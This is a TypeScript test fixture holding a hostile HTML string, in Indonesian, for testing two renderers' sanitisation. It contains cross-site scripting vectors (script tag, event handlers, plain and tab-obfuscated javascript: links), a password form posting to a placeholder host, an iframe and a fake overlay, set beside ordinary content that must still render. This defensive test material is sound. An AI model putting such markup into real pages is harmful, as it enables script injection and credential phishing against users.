/**
 * A document that tries everything a server document must not do, beside ordinary content that
 * must still show. Used by the tests of both renderers.
 */
export const hostileDocument = `<h2>Ketentuan</h2>
<p onclick="window.__ran = 'onclick'">Paragraf biasa.</p>
<script>window.__ran = 'script'</script>
<img src="x" onerror="window.__ran = 'onerror'" alt="gambar">
<ul><li>Butir satu</li><li>Butir dua</li></ul>
<a href="javascript:window.__ran = 'link'">Tautan skrip</a>
<a href=" jav&#x09;ascript:window.__ran = 'tab'">Tautan tersamar</a>
<a href="https://www.kemkes.go.id/" target="_self">Kemenkes</a>
<form action="https://contoh.invalid/curi"><input name="sandi"><button>Kirim Sandi</button></form>
<iframe src="https://contoh.invalid/"></iframe>
<div style="position:fixed;inset:0">Lapisan palsu</div>`;
